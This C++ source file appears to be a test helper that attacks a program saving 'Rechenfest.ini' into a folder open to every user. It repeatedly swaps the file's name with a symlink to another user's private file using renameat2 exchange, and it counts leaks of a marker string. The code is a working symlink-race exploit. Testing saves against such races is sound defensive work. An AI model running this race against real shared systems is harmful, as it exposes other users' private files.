// Another user's attack on a save in a folder open to everyone: the settings file's name swaps, as
// fast as the system allows, between a link to the learner's private file and a file of the
// attacker's own. Whatever of the private file turns up in a file the attacker can read is a leak.
#include "read_plain.h"

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <csignal>
#include <cstdio>
#include <cstring>
#include <set>
#include <string>
#include <utility>

namespace {

std::atomic<bool> stop{false};

void onTerm(int) {
    stop = true;
}

bool isLink(const char* name) {
    struct stat info {};
    return ::lstat(name, &info) == 0 && S_ISLNK(info.st_mode);
}

} // namespace

int main(int argc, char** argv) {
    if (argc != 4 || ::chdir(argv[1]) != 0) {
        std::fprintf(stderr, "usage: link_swapper <folder> <private file> <marker>\n");
        return 2;
    }
    const char* const target = argv[2];
    const std::string marker = argv[3];
    std::signal(SIGTERM, onTerm);
    ::umask(0);
    const char* const names[] = {"Rechenfest.ini", "tausch"};
    const int own = ::open(names[0], O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0666);
    if (own < 0 || ::write(own, "[Einstellungen]\r\n", 17) != 17 || ::close(own) != 0 ||
        ::symlink(target, names[1]) != 0) {
        std::perror("link_swapper");
        return 2;
    }
    std::printf("ready\n");
    std::fflush(stdout);

    long exchanges = 0;
    std::set<std::pair<dev_t, ino_t>> leaked;
    while (!stop) {
        if (::renameat2(AT_FDCWD, names[0], AT_FDCWD, names[1], RENAME_EXCHANGE) == 0) {
            ++exchanges;
        }
        for (const char* name : names) {
            struct stat info {};
            if (::lstat(name, &info) == 0 && S_ISREG(info.st_mode) &&
                readPlain(name).find(marker) != std::string::npos) {
                leaked.insert({info.st_dev, info.st_ino});
            }
        }
        // A save that renamed its file over the link: put a link back, or the race would end.
        if (!isLink(names[0]) && !isLink(names[1])) {
            ::unlink("neu");
            if (::symlink(target, "neu") == 0) {
                ::rename("neu", names[1]);
            }
        }
    }
    std::printf("exchanges %ld leaks %zu\n", exchanges, leaked.size());
    return 0;
}
